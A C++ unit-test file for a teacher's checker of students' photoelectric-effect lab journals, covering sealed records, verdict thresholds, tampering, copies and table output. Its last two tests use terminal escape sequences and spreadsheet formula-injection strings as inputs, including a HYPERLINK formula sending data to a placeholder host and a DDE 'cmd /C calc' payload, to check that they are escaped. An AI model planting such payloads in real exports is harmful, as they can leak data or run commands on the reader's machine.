// SPDX-License-Identifier: GPL-3.0-or-later
// Tests of the teacher's check on journal files: the true work functions
// from their sealed records, the verdicts and their thresholds, journals
// with no record, changed, moved or foreign records, copies, and the
// table's texts.
#include <gtest/gtest.h>

#include <algorithm>
#include <cmath>
#include <functional>
#include <string>
#include <utility>
#include <vector>

#include "class_journals.h"
#include "journal_file/journal_file.h"
#include "journal_file/points_csv.h"
#include "lexicons.h"
#include "model/work_function.h"
#include "teacher/teacher_check.h"
#include "teacher/teacher_keys.h"
#include "teacher_texts/check_text.h"
#include "teacher_texts/safe_text.h"
#include "texts/fixed_point_text.h"
#include "texts/translation.h"

using test_support::kRussian;

namespace {

using teacher::RowStatus;

constexpr const char* kRunA = "aaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaa";
constexpr const char* kRunB = "bbbbbbbbbbbbbbbbbbbbbbbbbbbbbbbb";
constexpr const char* kRunC = "cccccccccccccccccccccccccccccccc";

journal::JournalRead readText(const std::string& text) {
  journal::JournalRead read = journal::readJournal(kRussian, text);
  EXPECT_TRUE(read.ok) << read.error;
  return read;
}

// Reads the texts in their order and checks them together, which is what lets copies among them be
// found. Left out, the thresholds are the defaults of CheckThresholds.
std::vector<teacher::CheckRow> check(const std::vector<std::string>& texts,
                                     const teacher::SecretKey& key,
                                     const teacher::CheckThresholds& thresholds = {}) {
  std::vector<journal::JournalRead> reads;
  for (const std::string& text : texts)
    reads.push_back(readText(text));
  return teacher::checkJournals(reads, key, thresholds);
}

// The value of the sealed field on the `n`-th sealed line of a journal text.
std::string& sealedField(std::string& text, std::size_t& at, std::size_t& size, int n = 0) {
  // Each search starts one byte past the last hit, or it would find the same line again: n = 0
  // searches once, n = 1 twice. A match at the very start of the text would be passed over, but
  // the journal's header stands there.
  std::size_t line = 0;
  for (int k = 0; k <= n; ++k)
    line = text.find("работа выхода запечатана", line + 1);
  // `at` is the first byte of the value and `size` reaches up to the line feed, so the sealed
  // value has to be the last field of its line. Both count bytes of UTF-8, not characters.
  at = text.find("запечатано=", line) + std::string("запечатано=").size();
  size = text.find('\n', at) - at;
  return text;
}

class TeacherCheck : public testing::Test {
 protected:
  // A new pair for each test, as the framework builds the fixture anew: journals are sealed with
  // the public half and checked with the secret one.
  teacher::KeyPair pair_ = teacher::makeKeyPair();
};

TEST_F(TeacherCheck, ACarefulStudentsTwoSeriesPassWithTheirTrueWorkFunctions) {
  // The value drawn at start, then one drawn again through the dialog.
  const std::string text = class_journals::journalText({4.5, 2.0123}, &pair_.publicKey, kRunA, 17);
  const std::vector<teacher::CheckRow> rows = check({text}, pair_.secretKey);
  ASSERT_EQ(rows.size(), 2u);
  for (std::size_t s = 0; s < 2; ++s) {
    const teacher::CheckRow& row = rows[s];
    EXPECT_EQ(row.series, static_cast<std::int32_t>(s + 1));
    EXPECT_EQ(row.status, RowStatus::kVerdict);
    EXPECT_EQ(row.points, 40);
    EXPECT_EQ(row.trueWorkFunction, s == 0 ? 4.5 : 2.0123);
    EXPECT_NEAR(row.fit.workFunction, row.trueWorkFunction, 0.02);
    EXPECT_LE(std::abs(row.workFunctionSigmas), 2.0);
    EXPECT_LE(std::abs(row.planckPercent), 1.0);
    EXPECT_TRUE(row.passed);
    EXPECT_EQ(row.readings.checked, 40);
    EXPECT_EQ(row.readings.disagreeing, 0);
    EXPECT_FALSE(row.notes.any());
    EXPECT_TRUE(row.copies.empty());
  }
  EXPECT_TRUE(teacher::everyRowHasVerdict(rows));
}

// The check fits the stopping voltages the student's table 1-2 fits: one
// left out of it is left out of the verdict's fit too, and said under the
// series.
TEST_F(TeacherCheck, AStoppingVoltageLeftOutOfTheFitIsLeftOutOfTheVerdict) {
  std::string text = class_journals::journalText({4.5}, &pair_.publicKey, kRunA, 17);
  const std::int32_t first = readText(text).journal.points().front().settings.frequency;
  text += "подгонка\tсерия=1\tинтенсивность=200\tчастота=" + std::to_string(first) +
          "\tв подгонке=нет\n";
  const teacher::CheckRow row = check({text}, pair_.secretKey).front();
  EXPECT_EQ(row.status, RowStatus::kVerdict);
  EXPECT_EQ(row.fit.points, 4);
  EXPECT_EQ(row.points, 40);
  EXPECT_EQ(row.notes.outOfFit, 1);
  const teacher::CheckTable table = teacher::checkTable(kRussian, {row}, {"x.journal"}, {""});
  EXPECT_NE(std::find(table.rows[0].begin(), table.rows[0].end(), "исключено из подгонки U₀: 1"),
            table.rows[0].end());
}

TEST_F(TeacherCheck, EveryWorkFunctionOfTheTableMeasuredCarefullyPasses) {
  for (const double w : model::kWorkFunctionTable) {
    const std::string text = class_journals::journalText({w}, &pair_.publicKey, kRunA, 5);
    // One journal with one series gives one row, so the first row is the whole result.
    const teacher::CheckRow row = check({text}, pair_.secretKey).front();
    EXPECT_EQ(row.status, RowStatus::kVerdict) << w;
    EXPECT_TRUE(row.passed) << w << ": A = " << row.fit.workFunction << " ± "
                            << row.fit.workFunctionError << ", h off by " << row.planckPercent
                            << " %";
  }
}

TEST_F(TeacherCheck, TheThresholdsDecideTheVerdict) {
  const std::string text = class_journals::journalText({2.27}, &pair_.publicKey, kRunA, 3);
  const teacher::CheckRow row = check({text}, pair_.secretKey).front();
  ASSERT_EQ(row.status, RowStatus::kVerdict);
  // The thresholds below are built from what this very journal gives, so the cases stay at the
  // edge even if the generated points change. The deviations must not be zero: 0.99 of zero would
  // still pass.
  const double off = std::abs(row.workFunctionDifference);
  const double percent = std::abs(row.planckPercent);
  struct Case {
    const char* name;
    teacher::CheckThresholds thresholds;
    bool passed;
  };
  // The thresholds stand in the order sigmas, electron volts, percent. A tight case narrows one of
  // them to 0.99 of the measured deviation and leaves the others at passing values, so that one
  // alone decides. The "just enough" cases show that a deviation equal to its threshold still
  // passes.
  const Case cases[] = {
      {"defaults", {}, true},
      {"electron_volts_just_enough", {2.0, off, 5.0}, true},
      {"electron_volts_too_tight", {2.0, off * 0.99, 5.0}, false},
      {"sigmas_too_tight", {std::abs(row.workFunctionSigmas) * 0.99, 0.05, 5.0}, false},
      {"planck_percent_too_tight", {2.0, 0.05, percent * 0.99}, false},
      {"planck_percent_just_enough", {2.0, 0.05, percent}, true},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(check({text}, pair_.secretKey, c.thresholds).front().passed, c.passed) << c.name;
  }
  // A student's work function of another table entry fails.
  std::string wrong = class_journals::journalText({2.27}, nullptr, kRunA, 3);
  journal::JournalRead read = readText(wrong);
  journal::Journal lied;
  // The points measured at 2.27 go under a record that says 2.39. The run is sealed with seed 3,
  // the seed given to the journal's text below; with different ones the row would be damaged
  // instead of failed.
  class_journals::seal(lied, pair_.publicKey, kRunA, 3, 2.39);
  for (const journal::Point& p : read.journal.points())
    lied.record(p.time, p.settings, p.readings);
  const teacher::CheckRow failed =
      check({journal::journalText({"1.1.0", 3}, lied)}, pair_.secretKey).front();
  EXPECT_EQ(failed.status, RowStatus::kVerdict);
  EXPECT_FALSE(failed.passed);
  // The difference is the fitted value less the true one: 2.27 - 2.39 = -0.12, so a value measured
  // too low is negative.
  EXPECT_NEAR(failed.workFunctionDifference, -0.12, 0.02);
}

TEST_F(TeacherCheck, JournalsWithoutARecordOfTheirOwnSaySoInsteadOfAVerdict) {
  const std::string good = class_journals::journalText({4.5}, &pair_.publicKey, kRunA, 17);
  const std::string noKey = class_journals::journalText({4.5}, nullptr, kRunB, 18);
  // From a CSV table: the points, none of the sealed records.
  const journal::JournalRead read = readText(good);
  const journal::PointsCsvRead csv =
      journal::readPointsCsv(kRussian, journal::pointsCsv(read.journal.points()));
  ASSERT_TRUE(csv.ok);
  const std::string imported =
      journal::journalText({"1.1.0", 5}, journal::journalFromPoints(csv.points));
  // Journal 1.0.0: no sealed line at all.
  const std::string empty = journal::journalText({"1.0.0", 5}, journal::Journal{});

  struct Tampered {
    const char* name;
    std::string text;
  };
  std::vector<Tampered> tampered;
  {
    std::string t = good;
    std::size_t at = 0, size = 0;
    sealedField(t, at, size);
    t[at + size / 2] = t[at + size / 2] == 'A' ? 'B' : 'A';
    tampered.push_back({"one_character_changed", t});
  }
  {
    // A record moved from another run's journal, run identifier and all.
    std::string other = class_journals::journalText({2.15}, &pair_.publicKey, kRunB, 99);
    std::string t = good;
    std::size_t at = 0, size = 0, otherAt = 0, otherSize = 0;
    sealedField(t, at, size);
    sealedField(other, otherAt, otherSize);
    const std::size_t runAt = t.find(kRunA);
    t.replace(at, size, other.substr(otherAt, otherSize));
    t.replace(runAt, 32, kRunB);
    tampered.push_back({"moved_from_another_run", t});
  }
  {
    // The boxes kept, the series on their journal lines swapped.
    std::string t = class_journals::journalText({4.5, 2.15}, &pair_.publicKey, kRunA, 17);
    const std::string first = "запечатана\tсерия=1\t";
    const std::string second = "запечатана\tсерия=2\t";
    const std::size_t one = t.find(first);
    const std::size_t two = t.find(second);
    t.replace(one, first.size(), second);
    t.replace(two, second.size(), first);
    tampered.push_back({"series_swapped", t});
  }
  tampered.push_back({"another_seed", [&good] {
                        std::string t = good;
                        const std::size_t at = t.find("зерно=17");
                        return t.replace(at, std::string("зерно=17").size(), "зерно=18");
                      }()});
  const teacher::KeyPair other = teacher::makeKeyPair();
  tampered.push_back(
      {"sealed_for_another_key", class_journals::journalText({4.5}, &other.publicKey, kRunA, 17)});

  for (const Tampered& t : tampered) {
    const std::vector<teacher::CheckRow> rows = check({t.text}, pair_.secretKey);
    ASSERT_FALSE(rows.empty()) << t.name;
    EXPECT_EQ(rows.front().status, RowStatus::kDamaged) << t.name;
    EXPECT_FALSE(teacher::everyRowHasVerdict(rows)) << t.name;
  }
  const std::vector<teacher::CheckRow> rows = check({noKey, imported, empty}, pair_.secretKey);
  ASSERT_EQ(rows.size(), 3u);
  EXPECT_EQ(rows[0].status, RowStatus::kNoSealedRecord);
  EXPECT_EQ(rows[1].status, RowStatus::kNoSealedRecord);
  EXPECT_EQ(rows[2].status, RowStatus::kNoPoints);
  EXPECT_FALSE(teacher::everyRowHasVerdict(rows));
}

TEST_F(TeacherCheck, JournalsOfOneRunAreBothFlaggedAsCopies) {
  const std::string a = class_journals::journalText({4.5}, &pair_.publicKey, kRunA, 17);
  const std::string b = class_journals::journalText({2.15}, &pair_.publicKey, kRunB, 18);
  // The same points sealed anew by another run (another run identifier).
  const std::string resealed = class_journals::journalText({4.5}, &pair_.publicKey, kRunC, 17);
  const std::vector<teacher::CheckRow> rows = check({a, b, a, resealed}, pair_.secretKey);
  ASSERT_EQ(rows.size(), 4u);
  using teacher::CopyOf;
  EXPECT_EQ(rows[0].copies, (std::vector<CopyOf>{{2, true, 40}, {3, false, 40}}));
  EXPECT_TRUE(rows[1].copies.empty());
  EXPECT_EQ(rows[2].copies, (std::vector<CopyOf>{{0, true, 40}, {3, false, 40}}));
  EXPECT_EQ(rows[3].copies, (std::vector<CopyOf>{{0, false, 40}, {2, false, 40}}));
  // The copies keep their verdicts.
  EXPECT_TRUE(teacher::everyRowHasVerdict(rows));

  const teacher::CheckTable table = teacher::checkTable(
      kRussian, rows, {"a.journal", "b.journal", "c.journal", "d.journal"}, {"", "", "", ""});
  ASSERT_EQ(table.rows.size(), 4u);
  EXPECT_EQ(table.rows[0].back(),
            "копия: «c.journal» (тот же запуск; общих точек: 40), «d.journal» (общих точек: 40)");
  EXPECT_EQ(table.rows[1].back(), "");
  EXPECT_EQ(table.notes[1], std::vector<teacher::Column>{});
  EXPECT_EQ(table.notes[3], std::vector<teacher::Column>{teacher::Column::kCopies});
}

TEST_F(TeacherCheck, TheTableSaysEachRowAsTheTeacherReadsIt) {
  // The first journal signed by its student (through its file), the second
  // not signed at all.
  journal::JournalRead signedRead =
      readText(class_journals::journalText({4.5, 2.0123}, &pair_.publicKey, kRunA, 1));
  ASSERT_TRUE(signedRead.journal.sign(journal::SignatureField::Student, "Иванова Мария"));
  ASSERT_TRUE(signedRead.journal.sign(journal::SignatureField::Group, "ФЗ-21; поток 2"));
  ASSERT_TRUE(signedRead.journal.sign(journal::SignatureField::Conclusion, "h как в таблице"));
  const std::string good = journal::journalText({"1.1.0", 1}, signedRead.journal);
  const std::string noKey = class_journals::journalText({4.5}, nullptr, kRunB, 2);
  std::vector<journal::JournalRead> reads{readText(good), readText(noKey), journal::JournalRead{}};
  const std::vector<teacher::CheckRow> rows = teacher::checkJournals(reads, pair_.secretKey, {});
  ASSERT_EQ(rows.size(), 4u);
  for (std::size_t r = 0; r < 2; ++r) {
    EXPECT_EQ(rows[r].student, "Иванова Мария") << r;
    EXPECT_EQ(rows[r].group, "ФЗ-21; поток 2") << r;
  }
  for (std::size_t r = 2; r < 4; ++r) {
    EXPECT_EQ(rows[r].student, "") << r;
    EXPECT_EQ(rows[r].group, "") << r;
  }
  const teacher::CheckTable table =
      teacher::checkTable(kRussian, rows, {"ivanov.journal", "petrov.journal", "sidorov.journal"},
                          {"", "", "файл или папка не найдены"});
  ASSERT_EQ(table.rows.size(), 4u);
  for (const std::vector<std::string>& row : table.rows)
    EXPECT_EQ(table.header.size(), row.size());
  const std::vector<std::string>& first = table.rows[0];
  EXPECT_EQ(first[0], "ivanov.journal");
  EXPECT_EQ(first[1], "Иванова Мария");
  EXPECT_EQ(first[2], "ФЗ-21; поток 2");
  EXPECT_EQ(first[3], "1");
  EXPECT_EQ(first[4], "40");
  EXPECT_EQ(first[5], "случайная, при запуске");
  EXPECT_EQ(first[6], "4,50");
  EXPECT_EQ(table.rows[1][1], "Иванова Мария");
  EXPECT_EQ(table.rows[1][5], "случайная, из окна ввода");
  EXPECT_EQ(table.rows[1][6], "2,0123");
  EXPECT_EQ(first[12], teacher::kPassed);
  EXPECT_EQ(first[13], "все 40 сходятся с установкой");
  EXPECT_NE(first[7].find(" ± "), std::string::npos) << first[7];
  for (std::size_t r = 2; r < 4; ++r) {
    EXPECT_EQ(table.rows[r][1], "") << r;
    EXPECT_EQ(table.rows[r][2], "") << r;
  }
  EXPECT_EQ(table.rows[2][3], "1");
  EXPECT_EQ(table.rows[2][6], "");
  EXPECT_EQ(table.rows[2][12],
            "нет запечатанной работы выхода (журнал без ключа преподавателя, импорт CSV или "
            "версия 1.0.0)");
  EXPECT_EQ(table.rows[3][12], "журнал не читается: файл или папка не найдены");

  const std::string text = teacher::aligned(table);
  EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 5);
  // The columns line up by the characters shown: the series of every row
  // starts where its title does, signed or not.
  std::vector<std::string> lines;
  for (std::size_t at = 0; at < text.size();) {
    const std::size_t end = text.find('\n', at);
    lines.push_back(text.substr(at, end - at));
    at = end + 1;
  }
  const auto column = [](const std::string& line, const std::string& cell) {
    const std::string before = line.substr(0, line.find(cell));
    return std::count_if(before.begin(), before.end(),
                         [](char c) { return (static_cast<unsigned char>(c) & 0xC0U) != 0x80U; });
  };
  EXPECT_EQ(column(lines[1], "Иванова Мария"), column(lines[0], "студент"));
  EXPECT_EQ(column(lines[1], "ФЗ-21"), column(lines[0], "группа"));
  EXPECT_EQ(column(lines[1], "  1  ") + 2, column(lines[0], "серия"));
  EXPECT_EQ(column(lines[3], "  1  ") + 2, column(lines[0], "серия"));
  const std::string csv = teacher::csvOf(table);
  EXPECT_EQ(csv.substr(0, csv.find("\r\n")),
            "файл;студент;группа;серия;точек;источник A;A истинная, эВ;A ± σ, эВ;"
            "(A − A истинная)/σ;h ± σ, 10⁻³⁴ Дж·с;h от табличного, %;h от табличного, σ;итог;"
            "показания;журнал;копия");
  // A group with the separator in it is quoted; a journal with no signature
  // leaves both fields empty.
  EXPECT_NE(csv.find("\r\nivanov.journal;Иванова Мария;\"ФЗ-21; поток 2\";1;40;случайная, при "
                     "запуске;4,50;"),
            std::string::npos)
      << csv;
  EXPECT_NE(csv.find("\r\npetrov.journal;;;1;40;;;;"), std::string::npos) << csv;
  EXPECT_EQ(teacher::thresholdsText(kRussian, {}),
            "зачтено: A не дальше 3,0 σ и 0,050 эВ от истинной, h не дальше 5,0 % от "
            "табличного, все показания с установки, A не задана вручную и не взята из списка "
            "металлов");
}

// The lines of a journal text.
std::vector<std::string> linesOf(const std::string& text) {
  std::vector<std::string> lines;
  for (std::size_t at = 0; at < text.size();) {
    const std::size_t end = std::min(text.find('\n', at), text.size());
    lines.push_back(text.substr(at, end - at));
    at = end + 1;
  }
  return lines;
}

std::string joined(const std::vector<std::string>& lines) {
  std::string text;
  for (const std::string& line : lines)
    text += line + "\n";
  return text;
}

// A journal whose points were measured with `measured` and whose record
// seals `sealed`, after `edit` changed its points.
std::string journalOf(const teacher::KeyPair& pair, double measured, double sealed,
                      const std::function<void(std::vector<journal::Point>&)>& edit = {}) {
  journal::Journal j;
  class_journals::measure(j, measured, 7);
  std::vector<journal::Point> points = j.points();
  if (edit)
    edit(points);
  journal::Journal out;
  class_journals::seal(out, pair.publicKey, kRunA, 7, sealed);
  for (const journal::Point& p : points)
    out.apply(journal::Recorded{p});
  return journal::journalText({"1.1.0", 7}, out);
}

TEST_F(TeacherCheck, ASeriesWithAPointTheBenchCannotHaveGivenGetsNoPass) {
  const double w = 4.47;
  const teacher::CheckRow honest = check({journalOf(pair_, w, w)}, pair_.secretKey).front();
  ASSERT_TRUE(honest.passed);
  const double fitted = honest.fit.workFunction;
  constexpr std::int64_t kSome = -1;  // some of the points, however many
  struct Case {
    const char* name;
    std::string text;
    std::int64_t disagreeing;
    std::int64_t first;
  };
  const Case cases[] = {
      // A record made with the public key for the student's own fitted A.
      {"record_forged_for_the_fitted_value", journalOf(pair_, w, fitted), kSome, 1},
      {"record_forged_for_a_nearby_table_value", journalOf(pair_, w, 4.5), kSome, 1},
      {"one_current_edited",
       journalOf(pair_, w, w,
                 [](std::vector<journal::Point>& p) {
                   p[10].readings.photocurrent += 0.001;
                   p[10].readings.photocurrentThousandths += 1;
                 }),
       1, 11},
      {"one_shown_current_edited",
       journalOf(
           pair_, w, w,
           [](std::vector<journal::Point>& p) { p[12].readings.photocurrentThousandths += 7; }),
       1, 13},
      {"readings_moved_to_a_clean_line",
       journalOf(pair_, w, w,
                 [w](std::vector<journal::Point>& p) {
                   for (journal::Point& point : p)
                     point.readings = model::readingsFor(point.settings, w + 0.003);
                 }),
       kSome, 1},
      {"a_point_invented",
       journalOf(pair_, w, w,
                 [w](std::vector<journal::Point>& p) {
                   journal::Point extra = p.back();
                   extra.number += 1;
                   extra.settings.sliderPosition -= 40;
                   extra.readings = model::readingsFor(p.back().settings, w);
                   p.push_back(extra);
                 }),
       1, 41},
  };
  for (const Case& c : cases) {
    const teacher::CheckRow row = check({c.text}, pair_.secretKey).front();
    EXPECT_EQ(row.status, RowStatus::kVerdict) << c.name;
    EXPECT_FALSE(row.passed) << c.name;
    EXPECT_TRUE(row.misses.readings) << c.name;
    if (c.disagreeing == kSome)
      EXPECT_GT(row.readings.disagreeing, 1) << c.name;
    else
      EXPECT_EQ(row.readings.disagreeing, c.disagreeing) << c.name;
    EXPECT_EQ(row.readings.first, c.first) << c.name;
  }
  // A meter's text edited by hand in the file, to a text that reads as the
  // same number.
  std::string text = journalOf(pair_, w, w);
  const std::size_t at = text.find("вольтметр=-");
  ASSERT_NE(at, std::string::npos);
  text.insert(at + std::string("вольтметр=-").size(), "0");
  const teacher::CheckRow edited = check({text}, pair_.secretKey).front();
  EXPECT_EQ(edited.readings.disagreeing, 1);
  EXPECT_FALSE(edited.passed);
  const teacher::CheckTable table = teacher::checkTable(kRussian, {edited}, {"x.journal"}, {""});
  EXPECT_EQ(table.rows[0][13], "не сходятся с установкой 1 из 40, первая — № " +
                                   std::to_string(edited.readings.first));
  EXPECT_EQ(table.rows[0][12], "не зачтено: показания не с установки");
}

// A named metal's tabulated value is the student's choice like a typed one,
// said as such, and passes under the same permission.
TEST_F(TeacherCheck, ANamedMetalPassesOnlyWhenTheTeacherAllowsIt) {
  using model::WorkFunctionOrigin;
  const std::string named =
      class_journals::journalText({4.33}, &pair_.publicKey, kRunA, 3, {WorkFunctionOrigin::kNamed});
  const teacher::CheckRow row = check({named}, pair_.secretKey).front();
  EXPECT_EQ(row.origin, WorkFunctionOrigin::kNamed);
  EXPECT_FALSE(row.passed);
  EXPECT_EQ(row.misses, (teacher::Misses{false, false, false, false, false, true}));
  const teacher::CheckTable table = teacher::checkTable(kRussian, {row}, {"x.journal"}, {""});
  EXPECT_EQ(table.rows[0][5], "металл из списка");
  EXPECT_EQ(table.rows[0][12], "не зачтено: A взята из списка металлов");
  EXPECT_EQ(table.notes[0], std::vector<teacher::Column>{teacher::Column::kOrigin});
  teacher::CheckThresholds allowed;
  allowed.allowTyped = true;
  EXPECT_TRUE(check({named}, pair_.secretKey, allowed).front().passed);
}

TEST_F(TeacherCheck, AValueTheStudentTypedPassesOnlyWhenTheTeacherAllowsIt) {
  using model::WorkFunctionOrigin;
  const std::string typed =
      class_journals::journalText({4.47}, &pair_.publicKey, kRunA, 3, {WorkFunctionOrigin::kTyped});
  const teacher::CheckRow row = check({typed}, pair_.secretKey).front();
  EXPECT_EQ(row.origin, WorkFunctionOrigin::kTyped);
  EXPECT_FALSE(row.passed);
  EXPECT_EQ(row.misses, (teacher::Misses{false, false, false, false, true}));
  const teacher::CheckTable table = teacher::checkTable(kRussian, {row}, {"x.journal"}, {""});
  EXPECT_EQ(table.rows[0][5], "задана вручную");
  EXPECT_EQ(table.rows[0][12], "не зачтено: A задана вручную");
  EXPECT_EQ(table.notes[0], std::vector<teacher::Column>{teacher::Column::kOrigin});

  teacher::CheckThresholds allowed;
  allowed.allowTyped = true;
  EXPECT_TRUE(check({typed}, pair_.secretKey, allowed).front().passed);
  // Drawn again through the dialog, and a record of 1.1.0 that does not say.
  for (const std::optional<WorkFunctionOrigin> origin :
       {std::optional{WorkFunctionOrigin::kDrawn}, std::optional<WorkFunctionOrigin>{}}) {
    const teacher::CheckRow other =
        check({class_journals::journalText({4.47}, &pair_.publicKey, kRunA, 3, {origin})},
              pair_.secretKey)
            .front();
    EXPECT_EQ(other.origin, origin);
    EXPECT_TRUE(other.passed);
  }
}

TEST_F(TeacherCheck, TheRowSaysWhatTheFileSaysOfItself) {
  const std::string good = class_journals::journalText({4.5}, &pair_.publicKey, kRunA, 17);
  std::vector<std::string> lines = linesOf(good);
  // Line 0 the header, line 1 the sealed record, then the 40 records.
  ASSERT_EQ(lines.size(), 42u);
  struct Case {
    const char* name;
    std::string text;
    bool torn;
    std::int64_t deleted;
    std::int64_t missing;
    std::int64_t skipped;
  };
  std::vector<std::string> swapped = lines;
  std::swap(swapped[20], swapped[21]);
  std::vector<std::string> gap = lines;
  gap.erase(gap.begin() + 30, gap.begin() + 32);
  const std::string cut = good.substr(0, good.size() - 20);
  const Case cases[] = {
      {"as_written", good, false, 0, 0, 0},
      {"cut_inside_its_last_line", cut, true, 0, 0, 0},
      {"points_deleted", good + "удаление\t№=4 5\n", false, 2, 0, 0},
      {"points_cleared_and_undone", good + "очистка\nотмена\nотмена\n", false, 1, 0, 0},
      {"two_record_lines_taken_out", joined(gap), false, 0, 2, 0},
      {"two_record_lines_swapped", joined(swapped), false, 0, 1, 1},
  };
  for (const Case& c : cases) {
    const teacher::CheckRow row = check({c.text}, pair_.secretKey).front();
    EXPECT_EQ(row.notes.torn, c.torn) << c.name;
    EXPECT_EQ(row.notes.deletedPoints, c.deleted) << c.name;
    EXPECT_EQ(row.notes.missingNumbers, c.missing) << c.name;
    EXPECT_EQ(row.notes.skippedLines, c.skipped) << c.name;
  }
  const teacher::CheckRow row =
      check({joined(swapped) + "удаление\t№=4\n" + lines.back().substr(0, 10)}, pair_.secretKey)
          .front();
  const teacher::CheckTable table = teacher::checkTable(kRussian, {row}, {"x.journal"}, {""});
  EXPECT_EQ(table.rows[0][14],
            "обрезан (последняя строка оборвана); удалено точек: 1; пропущено номеров: 1; не "
            "прочитано строк: 1");
}

TEST_F(TeacherCheck, AFailedVerdictNamesEveryLimitItMissed) {
  const std::string text = class_journals::journalText({2.27}, &pair_.publicKey, kRunA, 3);
  const teacher::CheckRow row = check({text}, pair_.secretKey).front();
  ASSERT_TRUE(row.passed);
  // Thresholds just inside what this work gives.
  ASSERT_GT(std::abs(row.workFunctionSigmas), 0.3);
  ASSERT_GT(std::abs(row.workFunctionDifference), 0.002);
  ASSERT_GT(std::abs(row.planckPercent), 0.01);
  struct Case {
    const char* name;
    teacher::CheckThresholds thresholds;
    const char* verdict;
  };
  const Case cases[] = {
      {"sigmas", {0.3, 1.0, 50.0}, "не зачтено: A дальше 0,3 σ"},
      {"electron_volts", {100.0, 0.002, 50.0}, "не зачтено: A дальше 0,002 эВ"},
      {"electron_volts_finer", {100.0, 0.0015, 50.0}, "не зачтено: A дальше 0,0015 эВ"},
      {"both_of_a", {0.3, 0.002, 50.0}, "не зачтено: A дальше 0,3 σ и 0,002 эВ"},
      {"planck", {100.0, 1.0, 0.01}, "не зачтено: h дальше 0,01 %"},
      {"all", {0.3, 0.002, 0.01}, "не зачтено: A дальше 0,3 σ и 0,002 эВ; h дальше 0,01 %"},
  };
  for (const Case& c : cases) {
    const teacher::CheckRow failed = check({text}, pair_.secretKey, c.thresholds).front();
    ASSERT_FALSE(failed.passed) << c.name;
    EXPECT_EQ(teacher::verdictText(kRussian, failed, "", c.thresholds), c.verdict) << c.name;
  }
}

TEST_F(TeacherCheck, TheTerminalGetsNoControlCharacterAndAHundredColumnsByDefault) {
  journal::JournalRead read =
      readText(class_journals::journalText({4.5, 3.74}, &pair_.publicKey, kRunA, 1));
  // A name that would end the row and fake another, and one that would
  // clear the screen; a group that turns the rest of the line around.
  ASSERT_TRUE(read.journal.sign(journal::SignatureField::Student,
                                "Иванов\nfake.journal  Петров  1  40  4,50  зачтено\x1b[2J"));
  ASSERT_TRUE(read.journal.sign(journal::SignatureField::Group, "ФЗ\u202e12-\t"));
  const std::string text = journal::journalText({"1.1.0", 1}, read.journal);
  const std::string name(120, 'n');
  const teacher::CheckTable table = teacher::checkTable(
      kRussian,
      check({text, class_journals::journalText({4.5}, nullptr, kRunB, 2)}, pair_.secretKey),
      {"group/" + name + "/ivanov.journal", "petrov\x1b]0;owned\a.journal"}, {"", ""});
  for (const std::string& out : {teacher::aligned(table), teacher::narrow(kRussian, table)}) {
    for (const char c : out)
      EXPECT_TRUE(c == '\n' || static_cast<unsigned char>(c) >= 0x20) << int(c);
    EXPECT_EQ(out.find("\u202e" /* as the character */), std::string::npos);
    EXPECT_NE(out.find("Иванов\\nfake.journal"), std::string::npos) << out;
    EXPECT_NE(out.find("зачтено\\x1b[2J"), std::string::npos) << out;
    EXPECT_NE(out.find("ФЗ\\u202e12-\\t"), std::string::npos) << out;
    EXPECT_NE(out.find("petrov\\x1b]0;owned\\x07.journal"), std::string::npos) << out;
  }
  const std::string narrowText = teacher::narrow(kRussian, table);
  for (const std::string& line : linesOf(narrowText))
    EXPECT_LE(teacher::shownWidth(line), 100u) << line;
  EXPECT_GT(teacher::shownWidth(linesOf(teacher::aligned(table)).at(1)), 100u);
  // The file's name is cut in its middle, keeping both ends.
  EXPECT_NE(narrowText.find("group/nnn"), std::string::npos) << narrowText;
  EXPECT_NE(narrowText.find("…"), std::string::npos) << narrowText;
  EXPECT_NE(narrowText.find("n/ivanov.journal — Иванов\\nfake"), std::string::npos) << narrowText;
  // Each series its own line under its journal.
  EXPECT_EQ(std::count(narrowText.begin(), narrowText.end(), '\n'),
            2 + 1 + 2 + 1 + 1 + 2 /* the second journal's verdict wraps */);
}

TEST_F(TeacherCheck, NoCellOfTheSpreadsheetIsAFormula) {
  journal::JournalRead read =
      readText(class_journals::journalText({4.5}, &pair_.publicKey, kRunA, 1));
  ASSERT_TRUE(read.journal.sign(journal::SignatureField::Student,
                                "=HYPERLINK(\"http://x.example/?\"&A1;\"оценка\")"));
  ASSERT_TRUE(read.journal.sign(journal::SignatureField::Group, "-1,5"));
  const teacher::CheckTable table = teacher::checkTable(
      kRussian, check({journal::journalText({"1.1.0", 1}, read.journal)}, pair_.secretKey),
      {"@SUM(1+1)*cmd|' /C calc'!A0.journal"}, {""});
  const std::string csv = teacher::csvOf(table);
  EXPECT_NE(csv.find("\r\n'@SUM(1+1)*cmd|' /C calc'!A0.journal;"
                     "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"оценка\"\")\";-1,5;1;"),
            std::string::npos)
      << csv;
  for (const auto& [cell, safe] : std::vector<std::pair<std::string, std::string>>{
           {"=1+1", "'=1+1"},
           {"+1", "'+1"},
           {"-1+1", "'-1+1"},
           {"-2,7", "-2,7"},
           {"-∞", "-∞"},
           {"@x", "'@x"},
           {"\tx", "'\tx"},
           {"\rx", "'\rx"},
           {"4,50 ± 0,01", "4,50 ± 0,01"},
           {"-", "'-"},
           {"", ""},
       }) {
    EXPECT_EQ(teacher::spreadsheetSafe(cell), safe) << cell;
  }
}

}  // namespace
